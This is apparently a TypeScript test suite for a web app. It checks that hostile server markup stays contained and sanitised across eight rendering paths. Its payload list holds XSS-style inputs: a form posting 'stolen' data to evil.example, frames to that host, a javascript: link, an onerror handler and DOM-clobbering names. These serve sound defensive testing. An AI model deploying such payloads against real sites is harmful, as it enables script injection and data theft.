// biome-ignore-all lint/suspicious/noTemplateCurlyInString: the list templates use ${...} markers in plain strings
import { describe, expect, it } from 'vitest';
import { boot, type Harness } from '../../../tests/harness';
import type { ScriptedBackend } from '../../../tests/harness/backend';
import { MEMBER } from '../../../tests/harness/member_screens';
import { probePage } from '../../../tests/harness/probe';
import type { PageContext } from '../page/context';
import { createBannerCarousel } from './banner_carousel';
import { oldTempRender, setHtml } from './templates';

/** Markup a hostile server sends, each trying to reach past its box. */
const HOSTILE: Array<[string, string]> = [
  ['a style element', '<style>.eng-window[data-window="root"]{display:none}</style>正文'],
  ['a fixed-position style', '<div style="position:fixed;inset:0;z-index:2147483647;color:red">遮罩</div>'],
  ['a form', '<form action="https://evil.example/steal"><input name="stolen" value="x"><button>提交</button></form>'],
  ['a frame', '<iframe src="https://evil.example/"></iframe>框架<object data="https://evil.example/x"></object>'],
  ['a javascript: link', '<a href="javascript:window.__hostile=1">点我</a>'],
  ['links to other addresses', '<a href="../../index.html">站内</a><a href="mailto:a@evil.example">信</a>'],
  ['a link to an outside page', '<a href="https://example.com/page" target="_top">外链</a>'],
  ['clobbering names', '<img name="getElementById"><form id="engine"></form><div id="slider">滑块</div>'],
  ['a handler', '<img src=x onerror="window.__hostile=1">'],
];

/**
 * What a road hands back once the markup is on the page. The harness is enough, because the checks
 * read the boxes from the document itself and need it only for the windows and the store.
 */
interface Shown {
  h: Harness;
}

/** A test page as the root window, over the real page tree (the web page window among it). */
async function probeRoot(): Promise<{ h: Harness; page: PageContext }> {
  const root = probePage();
  const h = await boot({ start: 'root', pages: { root } });
  return { h, page: root.last() };
}

/**
 * Boots with a probe page as root and has that page open a window of the real page tree, as the
 * app's own pages would. `path` is given without its extension: 'main/base/usedeal' opens as
 * 'main/base/usedeal.html'. The backend's answers must be scripted before boot, and the member's
 * store entries come first, so an entry in `store` replaces a member entry of the same key.
 */
async function openReal(
  name: string,
  path: string,
  backend: (b: ScriptedBackend) => void,
  store: Record<string, string> = {},
): Promise<Shown> {
  const root = probePage();
  const h = await boot({ start: 'root', pages: { root }, backend, store: { ...MEMBER, ...store } });
  root.last().host.windows.open(name, `${path}.html`);
  // The page asks the backend for its text after it opens, so the boxes can be searched only once
  // this has settled.
  await h.settle();
  return { h };
}

/** Every road server markup takes into the page: each shows the markup it is given. */
const PATHS: Array<[string, (markup: string) => Promise<Shown>]> = [
  [
    'a filled list template',
    async (markup) => {
      const { h, page } = await probeRoot();
      const list = document.createElement('ul');
      page.host.el.append(list);
      setHtml(page, list, oldTempRender('<li>${desc}</li>', { desc: markup }, undefined, { trusted: ['desc'] }));
      return { h };
    },
  ],
  [
    'a text slide of the banner carousel',
    async (markup) => {
      const { h, page } = await probeRoot();
      const box = document.createElement('div');
      box.className = 'banner';
      page.host.el.append(box);
      // The slide's own style is hostile too, beside its note. A position that survived on the
      // slide would be found by the search for fixed elements, which covers the whole document and
      // not just the boxes.
      createBannerCarousel(page, { selector: '.banner', hasContent: true, hasIndicator: false }).set([
        { note: markup, style: 'position:fixed;z-index:99;color:red' },
      ]);
      await h.settle();
      return { h };
    },
  ],
  [
    'an alert and a confirm',
    async (markup) => {
      const { h, page } = await probeRoot();
      page.ui.openAlert('', markup);
      page.ui.openConfirm('', markup);
      await h.settle();
      return { h };
    },
  ],
  [
    'the system article',
    (markup) =>
      openReal(
        'article',
        'main/common/article',
        (b) => b.on('article_article', 'get_system_article', { status: true, title: markup, content: markup }),
        { articlerule_id: '3' },
      ),
  ],
  [
    'the user agreement',
    (markup) =>
      openReal('usedeal', 'main/base/usedeal', (b) =>
        b.on('user_userdeal', 'getUserdeal', { status: true, realUrl: { bodys: { content: markup } } }),
      ),
  ],
  [
    'an offer of the message centre',
    (markup) =>
      openReal(
        'share',
        'main/message/share',
        (b) =>
          b.on('news_notice', 'getSpreferential', {
            status: true,
            list: [{ id: 1, time: markup, title: markup, content: markup, type: 'goods', product_id: '8', p1: '1' }],
          }),
        { jump_id: 'discount' },
      ),
  ],
  [
    'a red packet and a private message',
    (markup) =>
      openReal(
        'share',
        'main/message/share',
        (b) =>
          b.on('news_notice', 'getPrivateMsg', {
            status: true,
            list: [{ title: markup, cpns_name: '新人红包', time: markup }],
            listEnv: [{ time: markup, title: markup, comment: markup }],
          }),
        { jump_id: 'privateletter' },
      ),
  ],
  [
    'the hint and the picture code of the SMS-code login',
    (markup) =>
      openReal('login', 'main/base/loginsms', (b) =>
        b.on('user_register', 'tooltip', { status: true, msg: markup, backMdl: '1', vfCode: markup }),
      ),
  ],
];

/**
 * Queried afresh at each call, since a tap can open a window and change the document.
 */
const boxes = () => [...document.querySelectorAll<HTMLElement>('.server-markup')];
/**
 * Elements that may not stand inside a box. The list is wider than the one searched for in the
 * whole document: a page has inputs and buttons of its own, such as those of a login, but a box
 * may hold none.
 */
const LEAVING = 'style, link, meta, base, form, input, button, textarea, select, iframe, frame, object, embed, script';

/**
 * Checks the document twice over: first as a whole, for markup that got out of its box, then box
 * by box, for what is left inside. It must run before any link is tapped, while the page shows
 * just what the road drew.
 */
function expectContained(markup: string): void {
  // Empty boxes are left out, and at least one filled box is required. Without that, a road that
  // drew nothing would pass, as the loop below would have nothing to check.
  const shown = boxes().filter((box) => box.innerHTML !== '');
  expect(shown.length).toBeGreaterThan(0);
  // Nothing of the markup anywhere in the document: the pages' own controls sit outside the boxes.
  expect(document.querySelectorAll('style, link, meta, base, iframe, frame, object, embed, script')).toHaveLength(0);
  expect(
    document.querySelectorAll('[onerror], [onclick], a[href^="javascript:"], form[action], [name="stolen"]'),
  ).toHaveLength(0);
  // The one match allowed is the app's own `engine` element. A form that kept id="engine", or a
  // div that kept id="slider", would raise the count to two.
  expect(document.querySelectorAll('[name="getElementById"], [id="slider"], [id="engine"]')).toHaveLength(1);
  // Reads the parsed inline style, so the spelling or spacing of the declaration makes no
  // difference.
  expect([...document.querySelectorAll<HTMLElement>('[style]')].filter((el) => el.style.position === 'fixed')).toEqual(
    [],
  );
  for (const box of shown) {
    expect(box.querySelector(LEAVING)).toBeNull();
    // Only descendants are checked; the box itself belongs to the page and may carry attributes of
    // its own.
    for (const el of box.querySelectorAll<HTMLElement>('*')) {
      expect(el.getAttributeNames().filter((name) => name.startsWith('on'))).toEqual([]);
      // The fixed-position case sends position, inset and z-index along with a colour. The first
      // three must read as empty, while the colour is left unchecked because text may keep it.
      expect([el.style.position, el.style.zIndex, el.style.inset]).toEqual(['', '', '']);
      for (const name of ['id', 'name']) {
        const value = el.getAttribute(name);
        // A name or id may be dropped or kept under the prefix: `slider` may stay as
        // `user-content-slider`, which the app's own lookups do not match.
        if (value !== null) expect(value).toMatch(/^user-content-/);
      }
    }
    // The hostile text itself still shows, as text.
    if (markup.includes('遮罩')) expect(box.textContent).toContain('遮罩');
  }
  // Browsers expose a named image as a property of the document, so an image named getElementById
  // would hide the method and this would no longer be a function.
  expect(typeof document.getElementById).toBe('function');
  // The lookup returns the first match in the document, so a copy of the id placed earlier would
  // be found in place of the app's element under the body.
  expect(document.getElementById('engine')?.parentElement).toBe(document.body);
}

/**
 * Taps every link of the markup: none navigates the document, none passes its tap to the row it
 * stands in; an outside link opens the web page window. (An anchor left without an address is
 * text: its tap is the row's.)
 */
async function expectLinksHeld(h: Harness): Promise<void> {
  // Collected once, before the first tap, so links in windows opened by the loop are not tapped as
  // well. Markup without links passes with no tap.
  const links = boxes().flatMap((box) => [...box.querySelectorAll<HTMLElement>('a[href], area[href]')]);
  for (const link of links) {
    const address = link.getAttribute('href');
    // Listed before each tap, so that a window opened by an earlier link is not counted for this
    // one.
    const before = h.windows().map((w) => w.name);
    // The tap must bubble to reach the listener on the box, and must be cancelable, or
    // `defaultPrevented` would stay false even after the listener cancels it.
    const tap = new MouseEvent('click', { bubbles: true, cancelable: true });
    link.dispatchEvent(tap);
    await h.settle();
    expect(tap.defaultPrevented).toBe(true);
    const opened = h.windows().filter((w) => !before.includes(w.name));
    // An outside address opens the web page window and is left in the store under `href`. A
    // relative or mailto: address must be cancelled and open nothing.
    if (address?.startsWith('https://')) {
      expect(opened.map((w) => w.path)).toEqual(['main/hrefpage/hrefpage']);
      expect(h.store.get('href')).toBe(address);
    } else expect(opened).toEqual([]);
  }
}

describe('server markup on every road into the page', () => {
  // Each road is run with each piece of markup: 8 roads and 9 pieces give 72 tests, so a new entry
  // in either table is checked against the whole of the other.
  describe.each(PATHS)('%s', (_path, show) => {
    it.each(HOSTILE)('keeps %s inside its box', async (_case, markup) => {
      const { h } = await show(markup);
      expectContained(markup);
      await expectLinksHeld(h);
      // Both the handler and the javascript: link would set this global if they ran. It is read
      // last, after the taps, so that it covers the links too.
      expect((window as { __hostile?: unknown }).__hostile).toBeUndefined();
    });
  });
});
